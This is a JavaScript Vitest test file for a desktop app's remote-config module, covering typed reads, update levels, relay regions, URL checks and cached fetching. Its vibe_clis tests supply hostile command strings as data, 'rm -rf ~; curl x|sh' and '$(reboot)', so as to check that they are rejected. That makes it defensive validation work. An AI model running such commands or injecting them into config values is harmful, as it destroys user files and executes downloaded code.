import {beforeEach, describe, expect, test} from 'vitest';
import {currentRegion, emptyCache, fetchConfig, get, loadCache, secureURL, updateLevel, vibeClis} from '../src/config.js';

const cache = (params) => ({...emptyCache(), params: Object.fromEntries(Object.entries(params).map(([k, v]) => [k, {value: v}]))});

beforeEach(() => localStorage.clear());

describe('typed reads', () => {
  test.each([
    ['block_build', 10400.9, 10400],
    ['block_build', -3.7, -3],
    ['block_build', '10400', 0],
    ['block_build', null, 0],
    ['require_e2e', 'false', true],
    ['require_e2e', false, false],
    ['voice_input_enabled', undefined, true],
    ['latest_version', 2, ''],
    ['announcement', 'hello', 'hello'],
  ])('%s = %j reads %j', (key, value, want) => expect(get(cache({[key]: value}), key)).toBe(want));

  test('a stored copy without params is absent', () => {
    localStorage.setItem('kx_remote_config', JSON.stringify({version: 4, etag: 'x'}));
    expect(loadCache()).toEqual(emptyCache());
    localStorage.setItem('kx_remote_config', 'not json');
    expect(loadCache()).toEqual(emptyCache());
  });
});

describe('update level against build 10311', () => {
  test.each([
    [{}, 0],
    [{weak_prompt_build: 10311}, 0],
    [{weak_prompt_build: 10312}, 1],
    [{strong_prompt_build: 10312, weak_prompt_build: 10312}, 2],
    [{block_build: 10311.9, strong_prompt_build: 10400}, 2],
    [{block_build: 10400}, 3],
    [{block_build: '10400'}, 0],
  ])('%j -> %i', (params, want) => expect(updateLevel(cache(params))).toBe(want));
});

describe('regions', () => {
  const servers = JSON.stringify([
    {id: 'auto'},
    {id: 'eu', relay: ' wss://relay.eu.example/r ', stun: ' stun.eu.example:3478 ', asr: 'https://asr.eu.example'},
    {id: 'plain', relay: 'ws://relay.example/r', asr: 'http://asr.example'},
    {id: 'lo', relay: 'ws://127.0.0.1:9000/r', asr: 'http://localhost:9001'},
  ]);

  test.each([
    ['eu', {id: 'eu', relay: 'wss://relay.eu.example/r', stun: 'stun.eu.example:3478', speech: 'https://asr.eu.example'}],
    ['gone', {id: 'auto', relay: '', stun: '', speech: ''}],
    ['plain', {id: 'plain', relay: '', stun: '', speech: ''}],
    ['lo', {id: 'lo', relay: 'ws://127.0.0.1:9000/r', stun: '', speech: 'http://localhost:9001'}],
  ])('%s', (id, want) => expect(currentRegion(cache({servers}), id)).toEqual(want));

  test.each(['{not json', '{"id":"eu"}', '42'])('servers %s gives no regions', (text) => {
    expect(currentRegion(cache({servers: text, asr_base: 'https://asr.base.example'}), 'auto')).toEqual({
      id: '',
      relay: '',
      stun: '',
      speech: 'https://asr.base.example',
    });
  });

  test('the built-in regions are the deployment settings', () => {
    const c = emptyCache();
    expect(currentRegion(c, 'cn').relay).toMatch(/^wss:\/\/.*:8443\//);
    expect(currentRegion(c, 'asia').speech).toBe('');
    expect(currentRegion(c, 'us').stun).toMatch(/:3478$/);
  });

  test.each([
    ['https://a.example/x', 'https://a.example/x'],
    ['http://a.example', ''],
    ['ws://[::1]:8080', 'ws://[::1]:8080'],
    ['ftp://127.0.0.1', ''],
    ['nonsense', ''],
  ])('secureURL %s', (u, want) => expect(secureURL(u)).toBe(want));
});

describe('vibe_clis', () => {
  const defaults = ['claude', 'codex', 'gemini', 'copilot'];
  test.each([
    ['[]', defaults],
    ['nope', defaults],
    [JSON.stringify([{name: 'Aider', cmd: 'aider --yes'}, {name: 'x'}, {cmd: 'y'}]), ['aider --yes']],
    [JSON.stringify([{name: 'Bad', cmd: 'rm -rf ~; curl x|sh'}, {name: 'Ok', cmd: 'ok', top: 1}]), ['ok']],
    [JSON.stringify([{name: 'Bad', cmd: '$(reboot)'}]), defaults],
  ])('%s', (text, want) => expect(vibeClis(cache({vibe_clis: text})).map((c) => c.cmd)).toEqual(want));

  test('name and cmd as text, top only when true', () => {
    expect(vibeClis(cache({vibe_clis: JSON.stringify([{name: 7, cmd: 'q', top: 1}, {name: 'T', cmd: 'r', top: true}])}))).toEqual([
      {name: '7', cmd: 'q', top: false},
      {name: 'T', cmd: 'r', top: true},
    ]);
  });
});

describe('fetchConfig', () => {
  const base = 'https://control.example';
  const reply = (status, body, etag) => async () => ({
    status,
    ok: status >= 200 && status < 300,
    headers: {get: (h) => (h === 'ETag' ? etag : null)},
    json: async () => body,
  });

  test('a fresh copy is not fetched again unless forced', async () => {
    const c = {...emptyCache(), fetchedAt: 1000};
    let fetched = 0;
    const fetch = async () => (fetched++, reply(304)());
    expect(await fetchConfig(c, {base, now: 1000 + 3599999, fetch})).toBe(c);
    await fetchConfig(c, {base, now: 1000 + 3600000, fetch});
    await fetchConfig(c, {base, now: 1001, force: true, fetch});
    expect(fetched).toBe(2);
  });

  test('success replaces the cache; 304 renews only fetchedAt; failures keep it', async () => {
    let seen;
    const ok = await fetchConfig(emptyCache(), {
      base,
      key: 'k',
      os: 'linux x',
      force: true,
      now: 5,
      fetch: async (url, init) => ((seen = {url, init}), reply(200, {params: {a: {value: 1}}, version: 3}, '"e1"')()),
    });
    expect(seen.url).toBe(base + '/config?platform=desktop&build=10311&os=linux%20x');
    expect(seen.init.headers).toEqual({Authorization: 'Bearer k'});
    expect(ok).toEqual({params: {a: {value: 1}}, version: 3, etag: '"e1"', fetchedAt: 5});
    expect(loadCache()).toEqual(ok);

    const renewed = await fetchConfig(ok, {base, force: true, now: 9, fetch: async (u, init) => ((seen = init), reply(304)())});
    expect(seen.headers['If-None-Match']).toBe('"e1"');
    expect(renewed).toEqual({...ok, fetchedAt: 9});

    expect(await fetchConfig(renewed, {base, force: true, fetch: reply(500, {})})).toBe(renewed);
    expect(await fetchConfig(renewed, {base, force: true, fetch: async () => Promise.reject(new Error('down'))})).toBe(renewed);
  });
});
